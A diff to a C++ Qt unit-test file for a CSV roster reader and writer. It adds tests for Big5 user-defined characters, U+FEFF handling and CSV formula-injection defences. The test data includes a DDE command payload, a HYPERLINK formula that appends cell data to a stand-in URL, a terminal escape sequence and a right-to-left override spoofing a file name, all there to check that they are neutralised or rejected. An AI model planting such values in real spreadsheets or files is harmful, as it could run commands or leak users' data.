@@ -61,7 +61,8 @@ QByteArray Utf16(const QString &text, bool littleEndian)
     return bytes;
 }
 
-// Cells a writer has to quote, Chinese text, empty and short rows.
+// Cells a writer has to quote, Chinese text, empty and short rows, texts a spreadsheet would
+// run as formulas, user-defined characters.
 Grid Sample()
 {
     return {
@@ -75,6 +76,8 @@ Grid Sample()
         {"5", "", "分;號\t定位"},
         {"6"},
         {"\"開頭引號", "碁"},
+        {"7", "=1+1", "@SUM(1+1)", "-x"},
+        {"8", u"林\uE000"_s, u"\uF6B0"_s},
     };
 }
 
@@ -108,6 +111,8 @@ private slots:
     void fileErrors_data();
     void fileErrors();
     void chineseMessage();
+    void userDefinedNote_data();
+    void userDefinedNote();
     void write_data();
     void write();
     void writeErrors_data();
@@ -147,6 +152,13 @@ void TstCsvio::read_data()
         << QByteArray::fromHex("ae79b8b9 2c a96da657 0d0a 31 2c a4fda470a9fa 0d0a"
                                "32 2c b3afa9c9a767 0d0a")
         << CsvEncoding::Big5 << Comma << Grid{{"座號", "姓名"}, {"1", "王小明"}, {"2", "陳怡君"}};
+    // Code page 950's user-defined areas, one row for the start or end of each, and a standard
+    // character beside them.
+    QTest::newRow("big5 user-defined characters")
+        << QByteArray::fromHex("fa40 2c fefe 2c 8e40 2c a0fe 2c 8140 2c 8dfe 2c c6a1 2c a4fd")
+        << CsvEncoding::Big5 << Comma
+        << Grid{{u"\uE000"_s, u"\uE310"_s, u"\uE311"_s, u"\uEEB7"_s, u"\uEEB8"_s, u"\uF6B0"_s,
+                 u"\uF6B1"_s, "王"}};
     QTest::newRow("big5 windows extensions")
         << QByteArray::fromHex("f9d6 2c a3e1") << CsvEncoding::Big5 << Comma << Grid{{"碁", "€"}};
     QTest::newRow("utf-16le unicode text with tabs")
@@ -207,6 +219,22 @@ void TstCsvio::read_data()
     QTest::newRow("rows keep their own length")
         << QByteArray("a,b,c\n1\n,\n") << U8 << Comma << Grid{{"a", "b", "c"}, {"1"}, {"", ""}};
     QTest::newRow("empty file") << QByteArray() << U8 << Comma << Grid{};
+    // Only the byte order mark at the very start of the file is skipped.
+    QTest::newRow("U+FEFF starting an unquoted cell")
+        << QByteArray("a,\xEF\xBB\xBF" "b\n") << U8 << Comma << Grid{{"a", u"\uFEFFb"_s}};
+    QTest::newRow("U+FEFF starting a quoted cell")
+        << QByteArray("a,\"\xEF\xBB\xBF" "b\"\n") << U8 << Comma << Grid{{"a", u"\uFEFFb"_s}};
+    QTest::newRow("U+FEFF alone in a cell, after the BOM")
+        << QByteArray("\xEF\xBB\xBF" "a\n\xEF\xBB\xBF,b\n") << CsvEncoding::Utf8Bom << Comma
+        << Grid{{"a"}, {u"\uFEFF"_s, "b"}};
+    QTest::newRow("the ' before a text a spreadsheet could run is taken off")
+        << QByteArray("'=SUM(1+1),'+cmd|' /C calc'!A0,'@x,'-x,\"'\tx\"\n") << U8 << Comma
+        << Grid{{"=SUM(1+1)", "+cmd|' /C calc'!A0", "@x", "-x", "\tx"}};
+    QTest::newRow("any other ' is text")
+        << QByteArray("'-5,'abc,',''x\n") << U8 << Comma << Grid{{"'-5", "'abc", "'", "''x"}};
+    QTest::newRow("U+FEFF alone in a utf-16 cell")
+        << Utf16(u"a,\uFEFF\n\uFEFF"_s, true) << CsvEncoding::Utf16LE << Comma
+        << Grid{{"a", u"\uFEFF"_s}, {u"\uFEFF"_s}};
 }
 
 void TstCsvio::read()
@@ -235,10 +263,12 @@ void TstCsvio::bad_data()
            "quote";
     QTest::newRow("neither utf-8 nor big5") << QByteArray("a,b\n1,x\xFF")
                                             << "t.csv: row 2, column B: the text is neither UTF-8 "
-                                               "nor Big5 (byte 0xFF)";
+                                               "nor Big5 (byte 0xFF); save the file as CSV in "
+                                               "UTF-8 and try again";
     QTest::newRow("big5 cut off in a character")
         << QByteArray::fromHex("a4fda470a9fa 0a 31 2c a4")
-        << "t.csv: row 2, column B: the text is neither UTF-8 nor Big5 (byte 0xA4)";
+        << "t.csv: row 2, column B: the text is neither UTF-8 nor Big5 (byte 0xA4); save the file "
+           "as CSV in UTF-8 and try again";
     QTest::newRow("not utf-8 after a utf-8 BOM")
         << QByteArray("\xEF\xBB\xBF"
                       "a,\xA4\xFD")
@@ -249,6 +279,28 @@ void TstCsvio::bad_data()
     QTest::newRow("odd byte count in utf-16") << QByteArray::fromHex("fffe 6100 62")
                                               << "t.csv: row 1, column A: the text is not valid "
                                                  "UTF-16 (byte 0x62)";
+    QTest::newRow("bad byte in utf-8, where it is")
+        << QByteArray("座號,姓名,分數\n1,王小明,\xFF\n")
+        << "t.csv: row 2, column C: the text is neither UTF-8 nor Big5 (byte 0xFF); save the file "
+           "as CSV in UTF-8 and try again";
+    QTest::newRow("escape, shown as an escape")
+        << QByteArray("a\n1,\"b\x1b]0;x\x07\"\n")
+        << "t.csv: row 2, column B: the cell holds the control character \\x1b, which no name or "
+           "score has; remove it and try again";
+    QTest::newRow("DEL") << QByteArray("a\x7f")
+                         << "t.csv: row 1, column A: the cell holds the control character \\x7f, "
+                            "which no name or score has; remove it and try again";
+    QTest::newRow("C1 control from a big5 file")
+        << QByteArray::fromHex("a4fd 2c 80")
+        << "t.csv: row 1, column B: the cell holds the control character \\x80, which no name or "
+           "score has; remove it and try again";
+    QTest::newRow("right-to-left override")
+        << QByteArray("a,\xE2\x80\xAE" "gnp.exe")
+        << "t.csv: row 1, column B: the cell holds the direction control \\u202e, which no name "
+           "or score has; remove it and try again";
+    QTest::newRow("isolate") << QByteArray("\xE2\x81\xA6" "a")
+                             << "t.csv: row 1, column A: the cell holds the direction control "
+                                "\\u2066, which no name or score has; remove it and try again";
     QTest::newRow("50 MB cell") << QByteArray(50'000'000, 'x')
                                 << "t.csv: row 1, column A: the cell is longer than 32,767 "
                                    "characters";
@@ -285,6 +337,8 @@ void TstCsvio::pieceBoundaries_data()
         << QByteArray("\"") << QByteArray("\"\"y\",z") << Grid{{"X\"y", "z"}};
     QTest::newRow("closing quote") << QByteArray("\"") << QByteArray("\",z") << Grid{{"X", "z"}};
     QTest::newRow("utf-8 character") << QByteArray() << QByteArray("王,z") << Grid{{"X王", "z"}};
+    QTest::newRow("U+FEFF in the next piece")
+        << QByteArray() << QByteArray(",\xEF\xBB\xBF" "b") << Grid{{"X", u"\uFEFFb"_s}};
     QTest::newRow("big5 CR LF") << QByteArray::fromHex("a4fd 2c") << QByteArray("\r\nb")
                                 << Grid{{"王", "X"}, {"b"}};
 }
@@ -391,6 +445,32 @@ void TstCsvio::chineseMessage()
     QCOMPARE(error, u"t.csv：第 2 列 B 欄：從這裡開始的引號儲存格沒有結尾的引號"_s);
 }
 
+void TstCsvio::userDefinedNote_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QString>("note");
+    QTest::newRow("one cell") << QByteArray::fromHex("a4fd 0a 2c 0a 2c 2c 8140")
+                              << u"t.csv：第 3 列 C 欄：有學校自造字，已保留"_s;
+    QTest::newRow("several cells") << QByteArray::fromHex("fa40 2c fefe 0a c6a1")
+                                   << u"t.csv：第 1 列 A 欄：這一格與另外 2 格有學校自造字，已保留"_s;
+    QTest::newRow("none") << QByteArray::fromHex("a4fd 2c a470") << QString();
+}
+
+// A Big5 file's user-defined characters are read, and the teacher told where they are.
+void TstCsvio::userDefinedNote()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(QString, note);
+    SetLanguage(Language::Chinese);
+    CsvContent content;
+    QString error;
+    const bool read = ReadCsv(bytes, "t.csv", &content, &error);
+    SetLanguage(Language::English);
+    QVERIFY2(read, qPrintable(error));
+    QCOMPARE(content.encoding, CsvEncoding::Big5);
+    QCOMPARE(content.note, note);
+}
+
 void TstCsvio::write_data()
 {
     QTest::addColumn<Table>("table");
@@ -418,6 +498,19 @@ void TstCsvio::write_data()
         << TableOf({{u"\uFEFFa"_s}}) << CsvEncoding::Utf8 << CsvSeparator::Comma
         << QByteArray("\"\xEF\xBB\xBF"
                       "a\"\r\n");
+    QTest::newRow("a text a spreadsheet could run gets a '")
+        << TableOf({{"=HYPERLINK(\"http://x\"&A1,\"click\")", "+cmd|' /C calc'!A0", "@SUM(1+1)",
+                     "-x", "\tx", "\rx", "'=x"}})
+        << CsvEncoding::Utf8 << CsvSeparator::Comma
+        << QByteArray("\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"click\"\")\",'+cmd|' /C calc'!A0,"
+                      "'@SUM(1+1),'-x,\"'\tx\",\"'\rx\",''=x\r\n");
+    QTest::newRow("numbers and other texts do not")
+        << TableOf({{"-5", "+3.5", "-.5", "1e3", "'x", "a=b", " =x"}}) << CsvEncoding::Utf8
+        << CsvSeparator::Comma << QByteArray("-5,+3.5,-.5,1e3,'x,a=b,\" =x\"\r\n");
+    QTest::newRow("big5 user-defined characters")
+        << TableOf({{u"\uE000\uE310"_s, u"\uE311\uEEB7"_s, u"\uEEB8\uF6B0"_s, u"\uF6B1王"_s}})
+        << CsvEncoding::Big5 << CsvSeparator::Comma
+        << QByteArray::fromHex("fa40fefe 2c 8e40a0fe 2c 81408dfe 2c c6a1a4fd 0d0a");
     QTest::newRow("utf-16le") << TableOf({{"王"}}) << CsvEncoding::Utf16LE << CsvSeparator::Comma
                               << QByteArray::fromHex("fffe 8b73 0d00 0a00");
 }
@@ -441,17 +534,22 @@ void TstCsvio::writeErrors_data()
     QTest::addColumn<CsvEncoding>("encoding");
     QTest::addColumn<QString>("message");
 
-    QTest::newRow("hangul in big5")
-        << TableOf({{"座號", "姓名"}, {"1", "王小明", "김민준"}}) << CsvEncoding::Big5
-        << u"out.csv: row 2, column C: the character “김” (U+AE40) cannot be written in Big5 "
-           "(CP950)"_s;
-    QTest::newRow("emoji in big5") << TableOf({{"好😀"}}) << CsvEncoding::Big5
-                                   << u"out.csv: row 1, column A: the character “😀” (U+1F600) "
-                                      "cannot be written in Big5 (CP950)"_s;
+    QTest::newRow("names outside big5, each student named")
+        << TableOf({{"座號", "姓名"}, {"1", "林堃", "峯峯"}, {"2", "王小明"}, {"3", "陳喆"}})
+        << CsvEncoding::Big5
+        << u"out.csv: Big5 (CP950) cannot hold these characters, so nothing was written: row 2, "
+           "column B (林堃): “堃” (U+5803); row 2, column C (林堃): “峯” (U+5CEF); row 4, "
+           "column B (陳喆): “喆” (U+5586). Export in UTF-8 instead, which holds every "
+           "character"_s;
+    QTest::newRow("hangul and emoji in big5")
+        << TableOf({{"好😀", "김민준"}}) << CsvEncoding::Big5
+        << u"out.csv: Big5 (CP950) cannot hold these characters, so nothing was written: row 1, "
+           "column A (김민준): “😀” (U+1F600); row 1, column B (김민준): “김” (U+AE40), “민” "
+           "(U+BBFC), “준” (U+C900). Export in UTF-8 instead, which holds every character"_s;
     QTest::newRow("lone surrogate in utf-8")
-        << TableOf({{"a", QString(QChar(0xD800))}}) << CsvEncoding::Utf8Bom
-        << u"out.csv: row 1, column B: the character U+D800 cannot be written in UTF-8 with "
-           "BOM"_s;
+        << TableOf({{QString(QChar(0xD800)), "a"}}) << CsvEncoding::Utf8Bom
+        << u"out.csv: UTF-8 with BOM cannot hold these characters, so nothing was written: row 1, "
+           "column A (a): U+D800"_s;
 }
 
 void TstCsvio::writeErrors()
@@ -461,7 +559,7 @@ void TstCsvio::writeErrors()
     QFETCH(QString, message);
     QByteArray written = "untouched";
     QString error;
-    QVERIFY(!WriteCsv(table, "out.csv", &written, &error, {encoding, CsvSeparator::Comma}));
+    QVERIFY(!WriteCsv(table, "out.csv", &written, &error, {encoding, CsvSeparator::Comma, 1}));
     QCOMPARE(error, message);
     QCOMPARE(written, QByteArray("untouched"));
 }
@@ -526,7 +624,9 @@ void TstCsvio::failedWriteLeavesTarget()
     QString error;
     QVERIFY(!WriteCsvFile(TableOf({{"王小明"}, {"김민준"}}), path, &error,
                           {CsvEncoding::Big5, CsvSeparator::Comma}));
-    QVERIFY2(error.startsWith(path + ": row 2, column A: "), qPrintable(error));
+    QVERIFY2(error.startsWith(path + ": Big5 (CP950) cannot hold these characters, so nothing was "
+                                     "written: row 2, column A: "),
+             qPrintable(error));
     QVERIFY(old.open(QIODevice::ReadOnly));
     QCOMPARE(old.readAll(), QByteArray("old"));
     QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden), QStringList{"roster.csv"});
